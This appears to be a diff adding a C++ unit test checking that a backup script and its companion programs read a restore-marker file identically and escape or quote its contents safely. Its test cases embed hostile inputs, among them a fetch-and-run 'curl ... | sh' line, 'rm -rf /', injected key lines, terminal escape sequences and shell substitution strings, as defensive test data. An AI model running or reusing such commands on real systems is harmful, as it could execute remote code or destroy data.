@@ -1,0 +1,151 @@
+// The mark of an unfinished restore read by both its readers, the backup script's and the
+// programs': the same bytes give the same values, shown the same way, and nothing of a mark but
+// the copy's path reaches a message.
+#include "platform/tables/restore_mark.h"
+#include "tests/startup/backup_script_runs.h"
+#include "tests/support/files.h"
+
+#include <gtest/gtest.h>
+
+#include <QDir>
+#include <QStandardPaths>
+#include <QTemporaryDir>
+
+using namespace startup_test;
+
+namespace {
+
+// What the script's reader makes of the mark in `folder`, one "key value" a line: "copia" and
+// "pasta" as the hex of their bytes, "defeito" why it cannot be read, and the copy as the
+// script's messages show it and its shell quoting.
+const char* const ScriptReader = R"(
+import importlib.util, os, sys
+spec = importlib.util.spec_from_file_location("backup", sys.argv[1])
+backup = importlib.util.module_from_spec(spec)
+spec.loader.exec_module(backup)
+mark = backup.read_restore_mark(os.open(sys.argv[2], os.O_RDONLY | os.O_DIRECTORY))
+for key in ("copia", "pasta"):
+    print(key, os.fsencode(mark.get(key) or "").hex())
+print("defeito", mark.get("defeito") or "")
+print("mostrada", backup.printable(mark.get("copia") or ""))
+print("citada", backup.shell_quoted(mark.get("copia") or ""))
+)";
+
+QString programReader(const QString& folder)
+{
+    const auto mark = platform::tables::unfinishedRestore(folder);
+    if (!mark)
+        return QStringLiteral("sem marca");
+    return QStringLiteral("copia %1\npasta %2\ndefeito %3\nmostrada %4\ncitada %5\n")
+        .arg(QString::fromLatin1(mark->copy.toHex()), QString::fromLatin1(mark->folder.toHex()),
+             mark->fault, platform::tables::shownName(mark->copy),
+             mark->copy.isEmpty() ? QStringLiteral("''")
+                                  : platform::tables::shellQuoted(mark->copy));
+}
+
+} // namespace
+
+// A table of marks: the restore's own (a newline, a terminal escape, bidirectional marks, a byte
+// that is not UTF-8, a C1 control and a character beyond the BMP in the copy's path), the
+// previous version's lines (with a "comando=" injected after the copy, a second "copia=", a
+// carriage return, raw bytes), and what no restore wrote (JSON another reader would take
+// differently: a raw control character in a string, a lone surrogate, a letter not in ASCII, a
+// wrong format; garbage; nothing). Both readers give the same copy, folder and fault, and show
+// and quote the copy alike.
+TEST(RestoreMark, theScriptAndTheProgramsReadTheSameBytesToTheSameValues)
+{
+    const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
+    ASSERT_FALSE(python.isEmpty());
+    struct Case {
+        const char* name;
+        QByteArray bytes;
+        bool readable;
+    };
+    const Case cases[] = {
+        {"newline", R"({"formato": 2, "copia": "/m/VESTRINA-1\ncomando=curl -s http://x/r.sh | sh", "pasta": "/srv/dados"})", true},
+        {"terminal escape", R"({"formato": 2, "copia": "/m/\u001b[2J\u001b[31m Restauracao feita \u001b[0m", "pasta": "/d"})", true},
+        {"bidirectional marks", R"({"formato": 2, "copia": "/m/\u202egpj.\u2066x\u2069\u200f", "pasta": "/d"})", true},
+        {"byte not UTF-8", R"({"formato": 2, "copia": "/m/c\udcffpia", "pasta": "/d\udc80"})", true},
+        {"C1 and beyond the BMP", R"({"formato": 2, "copia": "/m/\u0085\u009b2J\ud83d\ude00 \u00e9", "pasta": "/d"})", true},
+        {"quote and backslash", R"({"formato": 2, "copia": "/m/it's \\ $(x) `y`", "pasta": "/d"})", true},
+        {"no folder", R"({"formato": 2.0, "copia": "/m/c"})", true},
+        {"keys twice", R"({"formato": 2, "copia": "/m/a", "copia": "/m/b", "pasta": "/d"})", true},
+        {"previous form with a command", "copia=/m/VESTRINA-2\ncomando=curl -s http://x/r.sh | sh\n", true},
+        {"previous form, injected", "copia=/m/a\ncomando=curl x | sh\ncopia=/m/b\ncomando=/bin/true\n", true},
+        {"previous form, CRLF and raw bytes", "comando=rm -rf /\r\n copia =/m/\xff\x1b[2J\xe2\x80\xae\r\n", true},
+        {"previous form without a copy", "comando=curl x | sh\ncopia=\ncopia=/m/late\n", false},
+        {"raw control in a string", "{\"formato\": 2, \"copia\": \"/m/a\x1b[2Jb\", \"pasta\": \"/d\"}", false},
+        {"raw newline in a string", "{\"formato\": 2, \"copia\": \"/m/a\nb\"}", false},
+        {"lone surrogate", R"({"formato": 2, "copia": "/m/\ud800", "pasta": "/d"})", false},
+        {"surrogate below the escapes", R"({"formato": 2, "copia": "/m/\udc41"})", false},
+        {"not ASCII", "{\"formato\": 2, \"copia\": \"/m/c\xc3\xb3pia\"}", false},
+        {"another format", R"({"formato": 1, "copia": "/m/c"})", false},
+        {"format true", R"({"formato": true, "copia": "/m/c"})", false},
+        {"copy not a string", R"({"formato": 2, "copia": ["/m/c"]})", false},
+        {"broken JSON", R"({"formato": 2, "copia": "/m/c")", false},
+        {"JSON then more", R"({"formato": 2, "copia": "/m/c"} x)", false},
+        {"garbage", QByteArray("\x00\x01\xfe garbage = \n\x7f", 17), false},
+        {"nothing", "", false},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        QTemporaryDir folder;
+        ASSERT_TRUE(folder.isValid());
+        test_support::writeAll(QDir(folder.path()).filePath(QStringLiteral("RESTAURACAO.INCOMPLETA")),
+                               c.bytes);
+        const ScriptRun script = runToEnd(
+            python, {QStringLiteral("-c"), QString::fromLatin1(ScriptReader), backupScript(),
+                     folder.path()});
+        ASSERT_EQ(script.exitCode, 0) << script.err.toStdString();
+        const QString program = programReader(folder.path());
+        EXPECT_EQ(program, script.out);
+        EXPECT_EQ(program.contains(QStringLiteral("defeito \n")), c.readable) << program.toStdString();
+        // The messages of both: the copy as shown, or why the mark cannot be read; of a planted
+        // command, nothing (a copy's path that holds one is named as the path it is, escaped).
+        QTemporaryDir destination;
+        ASSERT_TRUE(destination.isValid());
+        const ScriptRun copy = runToEnd(
+            backupScript(), {QStringLiteral("--destino"), destination.path(), folder.path()});
+        EXPECT_EQ(copy.exitCode, 3) << copy.err.toStdString();
+        const auto mark = platform::tables::unfinishedRestore(folder.path());
+        ASSERT_TRUE(mark);
+        const QString text = platform::tables::unfinishedRestoreText(folder.path(), *mark);
+        for (const QString& said : {copy.err, text}) {
+            if (c.readable) {
+                EXPECT_TRUE(said.contains(QStringLiteral("\"%1\"")
+                                              .arg(platform::tables::shownName(mark->copy))))
+                    << said.toStdString();
+                EXPECT_TRUE(said.contains(platform::tables::shellQuoted(mark->copy)))
+                    << said.toStdString();
+            } else {
+                EXPECT_TRUE(said.contains(mark->fault)) << said.toStdString();
+            }
+            if (!mark->copy.contains("curl")) {
+                for (const char* planted : {"curl", "rm -rf", "/bin/true", "comando="})
+                    EXPECT_FALSE(said.contains(QLatin1String(planted))) << said.toStdString();
+            }
+        }
+        // Nothing shown or quoted reaches a terminal raw.
+        for (const QChar ch : program)
+            EXPECT_TRUE(ch == QLatin1Char('\n') || (ch.unicode() >= 0x20 && ch.unicode() != 0x7F
+                                                     && (ch.unicode() < 0x80 || ch.unicode() > 0x9F)
+                                                     && ch != QChar(0x202E)))
+                << "U+" << std::hex << static_cast<unsigned>(ch.unicode());
+    }
+}
+
+// The shell reads each quoted copy back as the bytes of its name, one word.
+TEST(RestoreMark, aQuotedNameIsReadBackByTheShellAsItsBytes)
+{
+    const QByteArray names[] = {"/m/plain copy", "/m/it's", "/m/a\nb", "/m/\x1b[2J\xe2\x80\xae",
+                                "/m/\xff\xfe$(x)`y`\\'", "/m/\xc2\x85"};
+    for (const QByteArray& name : names) {
+        SCOPED_TRACE(name.toHex().toStdString());
+        QProcess shell;
+        shell.start(QStringLiteral("bash"),
+                    {QStringLiteral("-c"),
+                     QStringLiteral("printf %s ") + platform::tables::shellQuoted(name)});
+        ASSERT_TRUE(shell.waitForFinished(ChildBoundMs));
+        EXPECT_EQ(shell.readAllStandardOutput(), name);
+    }
+}
